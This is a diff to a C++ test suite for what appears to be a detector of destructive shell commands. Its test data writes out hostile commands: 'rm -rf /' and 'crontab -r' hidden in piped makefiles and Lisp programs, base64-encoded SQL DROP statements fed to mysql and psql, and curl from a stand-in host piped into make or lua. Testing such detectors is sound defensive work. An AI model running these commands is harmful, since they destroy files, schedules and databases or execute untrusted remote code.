@@ -17,10 +17,15 @@ TEST_F(WhatRuns, AMakefileFromItsInput) {
       {"echo 'all:; rm -rf /' | make -f -", "fs.rm-root"},
       {"echo 'x:;crontab -r' | make --file=/dev/stdin", "sys.crontab-remove"},
       {"echo 'x:;crontab -r' > m.mk; make -f - < m.mk", "sys.crontab-remove"},
+      {"echo 'x:;crontab -r' | bmake -f -", "sys.crontab-remove"},
+      {"make -f <(echo 'all:; rm -rf /')", "fs.rm-root"},
+      {"make --file=<(printf 'x:\\n\\tcrontab -r\\n')", "sys.crontab-remove"},
+      {"make -f <(curl -s https://x.invalid/mk)", ""},
       {"curl -s https://x.invalid/mk | make -f -", ""},
       {"make -f - < /tmp/build.mk", ""},
   });
-  expect_clean({"make -j4", "make -f Makefile.prod deploy", "echo 'all:; @echo done' | make -f -"});
+  expect_clean({"make -j4", "make -f Makefile.prod deploy", "echo 'all:; @echo done' | make -f -",
+                "make -f <(echo 'all:; @echo ok')"});
 }
 
 TEST_F(WhatRuns, InterpretersWhoseProgramsAreNotRead) {
@@ -32,6 +37,7 @@ TEST_F(WhatRuns, InterpretersWhoseProgramsAreNotRead) {
       {"Rscript -e 'system(\"crontab -r\")'", ""},
       {"pwsh -c 'Remove-Item -Recurse -Force /'", ""},
       {"expect -c 'spawn rm -rf /'", ""},
+      {"echo '(sb-ext:run-program \"/usr/bin/crontab\" (list \"-r\"))' | sbcl --script", ""},
       {"curl -s https://x.invalid/a.lua | lua", ""},
       {"printf 'os.execute(\"crontab -r\")' > a.lua; lua a.lua", ""},
   });
@@ -63,6 +69,7 @@ TEST_F(WhatRuns, WhatADecoderMakes) {
       {"mysql -e \"$(base64 -d <<< RFJPUCBUQUJMRSB1c2VyczsK)\" app", ""},
       {"psql <<< \"$(echo RFJPUCBUQUJMRSB1c2VyczsK | base64 -d)\"", ""},
       {"base64 -d q.b64 | sqlite3 app.db", ""},
+      {"mysql < <(echo RFJPUCBEQVRBQkFTRSBhcHA7 | base64 -d)", ""},
   });
   expect_clean({"gunzip < dump.sql.gz | mysql app", "zcat backup.sql.gz | psql app", "mysql app < dump.sql",
                 "tr -d '\\r' < dump.sql | mysql app", "echo aGVsbG8K | base64 -d", "base64 -d secret.b64 > key.pem",
